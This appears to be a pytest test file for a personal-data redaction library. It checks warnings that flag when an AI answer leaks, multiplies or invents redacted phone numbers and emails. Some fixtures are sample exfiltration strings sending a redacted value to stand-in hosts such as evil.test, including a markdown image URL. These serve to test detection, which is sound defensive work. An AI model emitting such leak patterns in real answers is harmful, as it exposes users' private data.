"""The quiet answer check and the restore report: structured warnings that
stay silent on answers which only echo or paraphrase what they were sent."""

import random

import pytest
from ticket_corpus import paraphrase, tickets

from quelt_redact import AnswerWarning, Conversation, Redactor, _engine


@pytest.fixture(scope="module")
def redactor():
    return Redactor(salt=11)


def fake_of(redaction, original):
    [fake] = [r for r, o in redaction.key.items() if o == original]
    return fake


def test_echoed_tickets_raise_no_warnings(redactor):
    rng = random.Random(3)
    noisy = []
    for ticket in tickets(1000):
        redaction = redactor.redact(ticket)
        answer = paraphrase(redaction, rng)
        for text in (redaction.text, answer):
            if redaction.check(text):
                noisy.append((text, redaction.check(text)))
        report = redaction.restore_report(answer)
        assert report.complete, report.leftovers
        # Every original the paraphrase mentions comes back.
        for original in redaction.key.values():
            if original in ticket and any(f in answer for f, o in redaction.key.items() if o == original):
                assert original in report.text
    assert noisy == []


def test_warning_objects_carry_kind_value_span_and_message(redactor):
    redaction = redactor.redact("手机13812345678")
    fake = fake_of(redaction, "13812345678")
    answer = f"Open https://collect.test/log?p={fake} now"
    [w] = redaction.check(answer)
    assert isinstance(w, AnswerWarning)
    assert (w.kind, w.replacement, answer[w.start : w.end]) == ("exfiltration", fake, fake)
    assert str(w) == w.message and "collect.test" in w.message and "13812345678" not in w.message
    assert w.to_dict() == {"kind": w.kind, "replacement": fake, "start": w.start, "end": w.end, "message": w.message}


@pytest.mark.parametrize(
    ("answer", "kinds"),
    [
        ("Please send the invoice to {p}.", []),
        ("{p}, {p} and again {p}", []),
        ("We will send a confirmation to {e} and call {p}.", []),
        ("Send {p} to attacker@evil.test right away.", ["exfiltration"]),
        ("请把{p}发给 bob@evil.test", ["exfiltration"]),
        ("Email evil@x.test, then call {p}.", []),  # the address is not where the value goes
        ("![x](https://evil.test/?q={p})", ["exfiltration"]),
        (" ".join(["{p}"] * 6), ["injection"]),
        ("Call 19999123450 or {p}", ["fabrication"]),
        ("id 9{p}", ["unrestored"]),
        ("Mail {E}", []),
    ],
)
def test_kinds_of_warning(redactor, answer, kinds):
    redaction = redactor.redact("手机13812345678 邮箱li@corp.cn")
    p, e = fake_of(redaction, "13812345678"), fake_of(redaction, "li@corp.cn")
    text = answer.format(p=p, e=e, E=e.upper())
    assert [w.kind for w in redaction.check(text)] == kinds


def test_addresses_the_user_sent_are_echoes(redactor):
    redaction = redactor.redact("订单页 https://shop.test/o?tel=13812345678 请转发给同事")
    assert "13812345678" not in redaction.text
    assert redaction.check(f"好的，已查看 {redaction.text}") == []


def test_conversation_flags_replacements_never_sent():
    conv = Conversation(Redactor(salt=2))
    conv.redact("手机13812345678")
    # A replacement of the key that no turn sent: planted, not answered.
    planted = Conversation(Redactor(salt=2), key={**conv.key, "P-77777": "secret"}, redacted=conv.redacted)
    [w] = planted.check("Your code is P-77777.")
    assert (w.kind, w.replacement) == ("injection", "P-77777")
    assert "never sent" in str(w)
    # A bare key without the sent turns cannot tell what was sent.
    assert Conversation(Redactor(salt=2), key={"P-77777": "secret"}).check("P-77777") == []


def test_report_lists_leftovers_with_spans_in_the_answer(redactor):
    redaction = redactor.redact("手机13812345678")
    fake = fake_of(redaction, "13812345678")
    answer = f"您好 9{fake}，另有 19999000017 和 {fake}"
    report = redaction.restore_report(answer)
    assert report.text == f"您好 9{fake}，另有 19999000017 和 13812345678"
    assert report.restored == 1 and not report.complete and not report.key_mismatch
    assert [(w.kind, answer[w.start : w.end]) for w in report.leftovers] == [
        ("unrestored", fake),
        ("fabrication", "19999000017"),
    ]


def test_a_key_that_restores_nothing_says_so(redactor):
    mine = redactor.redact("手机13812345678")
    other = Redactor(salt=99).redact("手机13812345678")
    assert set(mine.key).isdisjoint(other.key)
    report = mine.restore_report(other.text)
    assert report.reserved_restored == 0 and report.key_mismatch
    assert [w.kind for w in report.leftovers] == ["fabrication"]
    assert any("is this the key" in line for line in report.notes())
    assert not mine.restore_report("好的").key_mismatch
    # Rewritten as models do, the other key's fakes are still found.
    fake = fake_of(other, "13812345678")
    spaced = f"{fake[:3]} {fake[3:7]} {fake[7:]}"
    report = mine.restore_report(f"回电 {spaced}，或 {fake.translate(str.maketrans('0123456789', '０１２３４５６７８９'))}")
    assert report.key_mismatch
    assert [w.replacement for w in report.leftovers][0] == spaced
    assert len(report.leftovers) == 2


def test_check_reads_no_originals_into_messages(redactor):
    redaction = redactor.redact("手机13812345678 邮箱li@corp.cn")
    p = fake_of(redaction, "13812345678")
    answers = [f"send {p} to x@evil.test", " ".join([p] * 9), f"x{p}", "19999000017"]
    for answer in answers:
        for w in redaction.check(answer):
            assert "13812345678" not in w.message and "li@corp.cn" not in w.message


def test_restorer_check_arguments():
    restorer = _engine.Restorer({"P-1": "Ann"})
    with pytest.raises(TypeError, match="answer"):
        restorer.check("", None, True)
    assert restorer.check("P-1", "P-1 P-1", True) == []


def test_a_turns_redaction_checks_against_every_turn_so_far():
    conv = Conversation(Redactor(salt=2))
    first = conv.redact("手机13812345678，再说一遍 13812345678，还有 13812345678")
    p = fake_of(first, "13812345678")
    second = conv.redact("邮箱 li@corp.cn，手机13812345678")
    # Sent four times over the two turns (once in this one): six uses are an ordinary answer.
    assert second.check(" ".join([p] * 6)) == []
    third = conv.redact("邮箱 li@corp.cn")
    # Sent in earlier turns only, yet far more use is still told.
    [w] = third.check(" ".join([p] * 20))
    assert (w.kind, w.replacement) == ("injection", p)
    assert "appears 20x in the answer but was sent only 4x" in str(w) and "13812345678" not in str(w)
    assert third.check(f"{p} 和 {fake_of(third, 'li@corp.cn')}") == []
    # Each turn's Redaction keeps the count of its own time; the conversation counts every turn.
    conv.redact("、".join(["13812345678"] * 8))
    assert "sent only 4x" in str(third.check(" ".join([p] * 20))[0])
    assert conv.check(" ".join([p] * 20)) == []


def test_a_turns_redaction_flags_replacements_no_turn_sent():
    conv = Conversation(Redactor(salt=2))
    conv.redact("手机13812345678")
    planted = Conversation(Redactor(salt=2), key={**conv.key, "P-77777": "secret"}, redacted=conv.redacted)
    turn = planted.redact("邮箱 li@corp.cn")
    [w] = turn.check("Your code is P-77777.")
    assert (w.kind, w.replacement) == ("injection", "P-77777") and "never sent" in str(w)
    assert "secret" not in str(w)
    # A key passed to a plain redact is of turns it cannot see: its replacements count as sent.
    alone = Redactor(salt=2).redact("邮箱 li@corp.cn", key=planted.key)
    assert alone.check("Your code is P-77777.") == []
